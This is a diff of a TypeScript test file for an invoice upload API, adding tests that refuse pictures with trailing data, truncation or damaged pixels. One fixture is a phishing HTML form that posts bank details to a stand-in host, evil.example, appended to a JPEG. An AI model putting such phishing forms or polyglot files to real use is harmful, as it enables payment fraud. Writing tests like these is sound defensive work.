@@ -1,19 +1,39 @@
+import sharp from "sharp";
 import { afterAll, beforeAll, describe, expect, it } from "vitest";
 import type { Contractor } from "../db/database.ts";
 import { createWorkOrder } from "../db/work_orders.ts";
-import { decodeBase64, isStandardBase64, pictureType } from "../picture_type.ts";
+import { checkPicture, decodeBase64, isStandardBase64, pictureType } from "../picture_type.ts";
 import { postJson, signedInContractor, startTestServer, type TestServer } from "../testing/fixture.ts";
 import { SUBMISSION_MESSAGES } from "./invoice_submission.ts";
 
 const PATH = "/api/InsertInvoiceWorkOrder";
 
-// The first bytes of each kind of picture, enough to be recognised.
-const JPEG = Buffer.from([
-  0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0x00, 0x01, 0xff, 0xd9,
-]);
-const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0x00, 0x00, 0x00, 0x0d]);
-const WEBP = Buffer.concat([Buffer.from("RIFF"), Buffer.from([4, 0, 0, 0]), Buffer.from("WEBPVP8 ")]);
+// Small real pictures of each kind, and the first bytes of kinds that are refused.
+const tile = () => sharp({ create: { width: 24, height: 16, channels: 3, background: "#3461ab" } });
+const JPEG = await tile().jpeg().toBuffer();
+const PNG = await tile().png().toBuffer();
+const WEBP = await tile().webp().toBuffer();
+// A progressive JPEG has several scans, each with its own tables between them.
+const PROGRESSIVE_JPEG = await sharp({
+  create: {
+    width: 64,
+    height: 48,
+    channels: 3,
+    background: "#000",
+    noise: { type: "gaussian", mean: 128, sigma: 40 },
+  },
+})
+  .jpeg({ progressive: true })
+  .toBuffer();
+// The two other WebP kinds: lossless (VP8L) and extended (VP8X, here for transparency).
+const LOSSLESS_WEBP = await tile().webp({ lossless: true }).toBuffer();
+const CLEAR_WEBP = await sharp({ create: { width: 24, height: 16, channels: 4, background: "#3461ab80" } })
+  .webp()
+  .toBuffer();
 const HEIC = Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from("ftypheic"), Buffer.alloc(8)]);
+const PHISHING_FORM = Buffer.from(
+  '<html><body><form action="https://evil.example/pay">New bank details: <input name="iban"></form></body></html>',
+);
 
 let server: TestServer;
 let numbers = 0;
@@ -188,7 +208,7 @@ describe("InsertInvoiceWorkOrder", () => {
       ],
       Lst_InvoiceAttachmentViewModel: [
         picture(String(workOrder.id), "a.webp", WEBP),
-        picture(String(workOrder.id), "b.heic", HEIC),
+        picture(String(workOrder.id), "b.jpg", PROGRESSIVE_JPEG),
       ],
     });
     const second = await postJson(server.app, PATH, again, token);
@@ -200,7 +220,7 @@ describe("InsertInvoiceWorkOrder", () => {
     expect(invoices[0]).toMatchObject({ total_cents: 500, labour_travel_cents: 0, grand_total_cents: 550 });
     expect(materials).toEqual([]);
     expect(tasks.map((t) => t.name)).toEqual(["Inspect"]);
-    expect(pictures.map((p) => p.content_type)).toEqual(["image/webp", "image/heic"]);
+    expect(pictures.map((p) => p.content_type)).toEqual(["image/webp", "image/jpeg"]);
   });
 
   const refusals: [string, (body: ReturnType<typeof composed>) => object, RegExp][] = [
@@ -210,7 +230,61 @@ describe("InsertInvoiceWorkOrder", () => {
         ...b,
         Lst_InvoiceAttachmentViewModel: [picture("1", "notes.jpg", Buffer.from("hello, world"))],
       }),
-      /Picture 1 \(notes\.jpg\) is not a JPEG, PNG, WebP or HEIC picture/,
+      /Picture 1 \(notes\.jpg\) is not a JPEG, PNG or WebP picture/,
+    ],
+    [
+      "a JPEG followed by an HTML form",
+      (b) => ({
+        ...b,
+        Lst_InvoiceAttachmentViewModel: [
+          picture("1", "Updated bank details.html", Buffer.concat([JPEG, PHISHING_FORM])),
+        ],
+      }),
+      /Picture 1 \(Updated bank details\.html\) holds more than a picture: there is data after the picture's end/,
+    ],
+    [
+      "a PNG followed by a zip file's bytes",
+      (b) => ({
+        ...b,
+        Lst_InvoiceAttachmentViewModel: [
+          picture("1", "plan.png", Buffer.concat([PNG, Buffer.from("PK\x03\x04")])),
+        ],
+      }),
+      /holds more than a picture/,
+    ],
+    [
+      "a JPEG cut short",
+      (b) => ({
+        ...b,
+        Lst_InvoiceAttachmentViewModel: [picture("1", "cut.jpg", JPEG.subarray(0, JPEG.length - 40))],
+      }),
+      /Picture 1 \(cut\.jpg\) could not be read as a picture/,
+    ],
+    [
+      "a JPEG header in front of an HTML page",
+      (b) => ({
+        ...b,
+        Lst_InvoiceAttachmentViewModel: [
+          picture("1", "x.jpg", Buffer.concat([JPEG.subarray(0, 20), PHISHING_FORM])),
+        ],
+      }),
+      /could not be read as a picture/,
+    ],
+    [
+      "a PNG whose pixels are damaged",
+      (b) => {
+        const damaged = Buffer.from(PNG);
+        // Inside the IDAT chunk's compressed data; the chunk walk still finds IEND.
+        const idat = damaged.indexOf("IDAT") + 8;
+        damaged.fill(0x55, idat, idat + 6);
+        return { ...b, Lst_InvoiceAttachmentViewModel: [picture("1", "plan.png", damaged)] };
+      },
+      /Picture 1 \(plan\.png\) could not be read as a picture/,
+    ],
+    [
+      "a HEIC picture (not decodable here, so not checkable)",
+      (b) => ({ ...b, Lst_InvoiceAttachmentViewModel: [picture("1", "b.heic", HEIC)] }),
+      /is not a JPEG, PNG or WebP picture/,
     ],
     [
       "Base64 that is not",
@@ -220,7 +294,7 @@ describe("InsertInvoiceWorkOrder", () => {
     [
       "a second picture whose Base64 breaks after a good start",
       (b) => {
-        const text = Buffer.concat([JPEG, Buffer.alloc(300)]).toString("base64");
+        const text = Buffer.concat([PNG, Buffer.alloc(300)]).toString("base64");
         const broken = `${text.slice(0, 200)}*${text.slice(201)}`;
         return {
           ...b,
@@ -516,14 +590,47 @@ describe("picture checks", () => {
     [JPEG, "image/jpeg"],
     [PNG, "image/png"],
     [WEBP, "image/webp"],
-    [HEIC, "image/heic"],
-    [Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from("ftypmif1")]), "image/heif"],
+    [HEIC, undefined],
     [Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from("ftypavif")]), undefined],
     [Buffer.from("GIF89a"), undefined],
     [Buffer.from([0xff, 0xd8]), undefined],
     [Buffer.from("RIFF\0\0\0\0WAVE"), undefined],
   ])("%o is %s", (bytes, type) => {
     expect(pictureType(bytes)).toBe(type);
+  });
+
+  it.each([
+    ["a JPEG", JPEG, { ok: true, contentType: "image/jpeg" }],
+    ["a progressive JPEG", PROGRESSIVE_JPEG, { ok: true, contentType: "image/jpeg" }],
+    ["a PNG", PNG, { ok: true, contentType: "image/png" }],
+    ["a WebP", WEBP, { ok: true, contentType: "image/webp" }],
+    ["a lossless WebP", LOSSLESS_WEBP, { ok: true, contentType: "image/webp" }],
+    ["a WebP with transparency", CLEAR_WEBP, { ok: true, contentType: "image/webp" }],
+    [
+      "a WebP with a byte more",
+      Buffer.concat([WEBP, Buffer.from([0])]),
+      { ok: false, problem: "data after the end" },
+    ],
+    [
+      "a JPEG with a byte more",
+      Buffer.concat([JPEG, Buffer.from([0])]),
+      { ok: false, problem: "data after the end" },
+    ],
+    ["a WebP cut short", WEBP.subarray(0, WEBP.length - 1), { ok: false, problem: "does not decode" }],
+    ["a PNG without its end", PNG.subarray(0, PNG.length - 12), { ok: false, problem: "does not decode" }],
+    [
+      "JPEG first bytes only",
+      Buffer.from([0xff, 0xd8, 0xff, 0xe0]),
+      { ok: false, problem: "does not decode" },
+    ],
+    [
+      // Its segments are whole and it ends with an end marker, but the picture data stops halfway.
+      "a JPEG whose picture data stops halfway",
+      Buffer.concat([PROGRESSIVE_JPEG.subarray(0, PROGRESSIVE_JPEG.length / 2), Buffer.from([0xff, 0xd9])]),
+      { ok: false, problem: "does not decode" },
+    ],
+  ])("%s: %o", async (_name, bytes, verdict) => {
+    expect(await checkPicture(bytes)).toEqual(verdict);
   });
 
   it.each([
